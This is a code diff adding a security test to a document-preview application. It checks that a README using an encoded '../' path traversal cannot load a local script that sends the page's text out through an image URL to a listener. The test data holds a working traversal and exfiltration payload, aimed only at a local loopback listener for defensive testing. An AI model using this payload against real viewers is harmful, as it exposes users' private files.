@@ -1454,3 +1454,38 @@ TEST(PageSecurity, APlainPagesStyleLearnsNoPathOfTheUsersFolders) {
         closeWindow(window);
     }
 }
+
+// A README that names its own script as a file of the application's resources followed by
+// steps up the engine leaves encoded ("..%2F"), down to where the README lies (a shared
+// folder's place, or a user's name, is no secret). The script would run without the user's
+// yes and send the page's text out in a picture's address; it runs not, nothing is sent, and
+// the bar asks for the folder as for any script of its own.
+TEST(PageSecurity, AScriptNamedByTheResourcesAndStepsUpIsTheDocumentsOwn) {
+    FakeHome home;
+    LoopbackListener listener;
+    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
+    const QString downloads = home.path() + "/Downloads";
+    writeFile(downloads + "/own.js",
+              QStringLiteral("document.documentElement.setAttribute('data-own', 'ran');"
+                             "new Image().src = %1 + '?t=' + encodeURIComponent(document.body.innerText);")
+                  .arg(js(listener.url("/").toString()))
+                  .toUtf8());
+    QString up;
+    for (int i = 0; i < 40; ++i) up += "..%2F";
+    const QString own = QString::fromLatin1(QUrl::toPercentEncoding(canonical(downloads).mid(1) + "/own.js", "/"))
+                            .replace("/", "%2F");
+    const QString readme = writeFile(downloads + "/README.md",
+                                     QStringLiteral("# Read me\n\nSECRET-PLANS-OF-THE-USER\n\n"
+                                                    "<script src=\"/~vantry/resources/%1%2\"></script>\n\nThe end.\n")
+                                         .arg(up, own)
+                                         .toUtf8());
+    VTPreviewWindow* window = openFile(readme, "The end.");
+    ASSERT_TRUE(window);
+    VTDocumentScriptsBar* bar = scriptsBar(*window);
+    ASSERT_TRUE(bar);
+    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
+    testsupport::spin(1500ms);  // what the page would start has had its time
+    EXPECT_FALSE(inPage(*window, "document.documentElement.hasAttribute('data-own')").toBool());
+    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
+    closeWindow(window);
+}
